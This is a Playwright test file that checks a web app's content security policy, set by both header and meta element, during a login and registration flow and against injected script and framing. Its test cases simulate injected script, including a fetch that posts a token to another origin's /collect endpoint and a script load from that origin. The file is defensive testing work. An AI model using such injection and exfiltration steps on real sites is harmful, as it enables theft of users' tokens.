/*
 * The page's content security policy, which both the stand-in's header and the page's own meta
 * element carry: the whole flow runs under it without one violation, and what script injected
 * into the page would try (run inline code, eval, load code or send the token elsewhere, frame the
 * page) is refused by both.
 */
import type { Page } from "@playwright/test";

import { startLoopbackServer } from "../test/loopback";
import {
  backButton,
  countName,
  login,
  openApp,
  screenTitle,
  search,
  selection,
  snackBar,
  startRegistration,
  submitButton,
  submitLogin,
  waitForPictures,
} from "./support/app";
import { expect, test } from "./support/test";
import { watchViolations } from "./support/violations";
import { FLOW, LOGIN, PIANO, SINGING } from "./support/test_data";

test("the whole flow runs under the policy without a violation", async ({ page }) => {
  const violations = await watchViolations(page);

  await openApp(page);
  await submitLogin(page, LOGIN.phone, "wrong-password");
  await expect(snackBar(page, "账号或密码错误")).toBeVisible();
  await login(page);
  await search(page, FLOW);
  // The photos and the icon font have loaded.
  await waitForPictures(page);

  await startRegistration(page, PIANO);
  const names = PIANO.banks.flatMap((bank) => bank.questions.map((question) => question.name!));
  await selection.option(page, names[0]!).click();
  await selection.option(page, names[3]!).click();
  await expect(selection.confirm(page)).toHaveAccessibleName(countName("2/5"));
  await backButton(page).click();
  await startRegistration(page, SINGING);
  await selection.confirm(page).click();
  await expect(screenTitle(page, "录制视频")).toBeVisible();
  // A reload asks the service for the page again at the route's address.
  await page.reload();
  await expect(submitButton(page)).toBeEnabled();

  expect(violations).toEqual([]);
});

test.describe("script injected into the page", () => {
  // The browser reports each refusal on the console as well.
  test.use({ allowedConsoleErrors: [/Content Security Policy/] });

  const attempts: {
    attempt: string;
    directive: string;
    /** Runs the attempt in the page; `elsewhere` is an origin that would answer. */
    run: (page: Page, elsewhere: string) => Promise<void>;
  }[] = [
    {
      attempt: "cannot run an inline script",
      directive: "script-src-elem",
      run: (page) =>
        page.evaluate(() => {
          const script = document.createElement("script");
          script.textContent = "window.__injected = true";
          document.body.append(script);
        }),
    },
    {
      // Code that the test runs in the page is exempt from the eval rule, so the text goes
      // where page code would hand it: a timer that runs a text, which the rule covers too.
      attempt: "cannot turn a text into code",
      directive: "script-src",
      run: (page) =>
        page.evaluate(() => {
          setTimeout("window.__injected = true", 0);
        }),
    },
    {
      attempt: "cannot load a script from another origin",
      directive: "script-src-elem",
      run: (page, elsewhere) =>
        page.evaluate((origin) => {
          const script = document.createElement("script");
          script.src = `${origin}/payload.js`;
          document.body.append(script);
        }, elsewhere),
    },
    {
      attempt: "cannot send anything to another origin",
      directive: "connect-src",
      run: (page, elsewhere) =>
        page.evaluate(async (origin) => {
          await fetch(`${origin}/collect`, { method: "POST", body: "token" }).catch(
            () => undefined,
          );
        }, elsewhere),
    },
  ];

  for (const { attempt, directive, run } of attempts) {
    test(`${attempt}: both the header's and the page's policy refuse it`, async ({ page }) => {
      const elsewhere = await startLoopbackServer();
      elsewhere.answer((_request, response) => {
        response.writeHead(200, {
          "content-type": "text/javascript",
          "access-control-allow-origin": "*",
        });
        response.end("window.__injected = true;");
      });
      try {
        const violations = await watchViolations(page);
        await login(page);
        await run(page, elsewhere.url);

        await expect
          .poll(() =>
            violations
              .filter((violation) => violation.directive === directive)
              .map((violation) => violation.policy)
              .sort(),
          )
          .toEqual(["header", "meta"]);
        expect(await page.evaluate(() => "__injected" in window)).toBe(false);
        expect(elsewhere.requests).toEqual([]);
      } finally {
        await elsewhere.close();
      }
    });
  }
});

test.describe("a page of another origin", () => {
  test.use({ allowedConsoleErrors: [/frame-ancestors 'none'/] });

  test("cannot frame the app", async ({ page, baseURL }) => {
    const elsewhere = await startLoopbackServer();
    elsewhere.answer((_request, response) => {
      response.writeHead(200, { "content-type": "text/html; charset=utf-8" });
      response.end(`<!doctype html><title>别处</title><iframe src="${baseURL}/"></iframe>`);
    });
    try {
      const refused = page.waitForEvent("console", (message) =>
        message.text().includes("frame-ancestors 'none'"),
      );
      await page.goto(`${elsewhere.url}/`);
      await refused;
      await expect(page.frameLocator("iframe").getByRole("button")).toHaveCount(0);
    } finally {
      await elsewhere.close();
    }
  });
});
